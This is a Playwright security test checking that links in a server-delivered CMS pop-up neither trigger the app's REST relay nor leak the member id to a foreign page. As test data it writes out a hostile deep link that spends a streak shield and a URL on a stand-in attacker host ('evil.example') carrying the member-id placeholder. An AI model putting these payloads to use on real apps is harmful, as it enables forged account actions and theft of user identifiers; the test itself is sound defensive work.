// biome-ignore-all lint/suspicious/noTemplateCurlyInString: "${memberId}" is the app's own placeholder, put in server HTML here
import type { Page } from '@playwright/test';
import { userGuide } from '@vitaro/fixture_server';
import { baseUrl, expect, flushToHost, passTapGuard, test } from './fixtures';
import { expectNoSecretsLeaked, watchForeignRequests } from './secrets_check';
import { oneOf } from './texts';

// A CMS pop-up whose HTML carries hostile links: one to the web pages' REST relay
// (spending a streak shield with the member's token), one to a foreign page asking
// for the member id. Tapping them must change nothing at the fixture and send no id.

const MEMBER_ID = 'M10001';
const ACTIVATE = {
  path: '/api/routines/app/props/activate',
  params: { propsType: 'streak_shield', quantity: 1 },
};
const RELAY_LINK = `zentovt://api/post?params=${encodeURIComponent(JSON.stringify(ACTIVATE))}`;
const FOREIGN_LINK = 'https://evil.example/landing?m=${memberId}';
const HOSTILE_HTML = `<p>Claim your reward: <a href="${RELAY_LINK}">Claim</a></p><p>Or see <a href="${FOREIGN_LINK}">our offer</a>.</p>`;

const popup = {
  id: 777,
  popupType: 1,
  isDefault: false,
  onlyOnce: false,
  onlyOldUser: false,
  gotoType: 0,
  backgroundImage: '',
  titleData: { title: 'Reward', alignment: 1, fontSize: 0, fontColor: '' },
  content: 'https://cms.evil.example/cms/reward.html',
  buttonData: {
    placement: 0,
    buttonList: [{ style: 2, gotoType: 0, buttonTitle: 'Later', gotoTypeName: 'Close', landingPage: '' }],
  },
  disclaimerData: null,
  canSkip: true,
};

async function openHomeDialogs(page: Page): Promise<void> {
  // Only this pop-up: no pharmacy card, and the CMS list and its HTML answered here.
  await page.route('**/api/gpharmacy/app/status-check-latest*', (r) =>
    r.fulfill({ json: { code: 0, message: 'success', data: null } }),
  );
  await page.route('**/api/cms_admin/app/popup/list*', (r) =>
    r.fulfill({ json: { code: 0, message: 'success', data: [popup] } }),
  );
  await page.route('https://cms.evil.example/**', (r) =>
    r.fulfill({ body: HOSTILE_HTML, contentType: 'text/html', headers: { 'access-control-allow-origin': '*' } }),
  );
  await page.goto(`${baseUrl()}/?module=about:blank`);
  await page.waitForFunction(() => typeof (window as any).hostSim === 'object');
  await page.evaluate(() => {
    const api = (window as any).hostSim;
    api.setLanguage('en');
    Object.assign(api.sim.state, { appVersion: '9.9.9' });
    const frame = document.querySelector('[data-testid="module-frame"]') as HTMLIFrameElement;
    frame.src = `${location.origin}/app/test/e2e_home_dialogs.html`;
  });
}

const hostCalls = (page: Page) =>
  page.evaluate(() => (window as any).hostSim.calls()) as Promise<Array<{ name: string; args: unknown }>>;

const shieldState = async (page: Page) =>
  (await page.request.get(`${baseUrl()}/api/routines/app/props/info?propsType=streak_shield`)).text();

test('links in a CMS pop-up reach neither the relay nor a foreign page with the member id', async ({ page }) => {
  test.slow();
  const watch = watchForeignRequests(page, baseUrl());
  const before = await shieldState(page);
  await openHomeDialogs(page);
  const module = page.frameLocator('[data-testid="module-frame"]');
  // The guide's forward buttons ("Next", then "Done").
  const forward = oneOf(userGuide.en.map((p) => p.buttons.list.at(-1)?.text ?? ''));
  const guide = module.getByRole('dialog').getByRole('button', { name: forward });
  const cms = module.getByTestId('cms-dialog');
  // A first start of the day may show the user guide before the pop-ups.
  await expect(guide.or(cms).first()).toBeVisible({ timeout: 20_000 });
  while (await guide.count()) {
    await passTapGuard(page);
    await guide.click();
  }
  await expect(module.getByTestId('cms-content')).toContainText('Claim your reward');
  await passTapGuard(page);

  await module.getByTestId('cms-content').getByRole('link', { name: 'Claim', exact: true }).click();
  await module.getByTestId('cms-content').getByRole('link', { name: 'our offer', exact: true }).click();
  // The second link's page reaches the host after the first link's handling.
  await expect.poll(async () => JSON.stringify(await hostCalls(page))).toContain('https://evil.example/landing?m=');
  await flushToHost({ page });

  const calls = await hostCalls(page);
  const text = JSON.stringify(calls);
  expect(calls.filter((c) => c.name.startsWith('api.')).map((c) => JSON.stringify(c.args))).not.toContainEqual(
    expect.stringContaining('props/activate'),
  );
  expect(text).not.toContain('api/post');
  expect(await shieldState(page)).toBe(before);
  // The foreign page may open, but with the placeholder emptied.
  const opened = calls.filter((c) => c.name === 'process').map((c) => JSON.stringify(c.args));
  expect(opened.join('\n')).not.toContain(MEMBER_ID);
  expect(opened).toContainEqual(expect.stringContaining('https://evil.example/landing?m='));
  expect(watch.foreign.map((r) => r.url).join('\n')).not.toContain(MEMBER_ID);
  await expectNoSecretsLeaked(page, baseUrl(), watch);
});
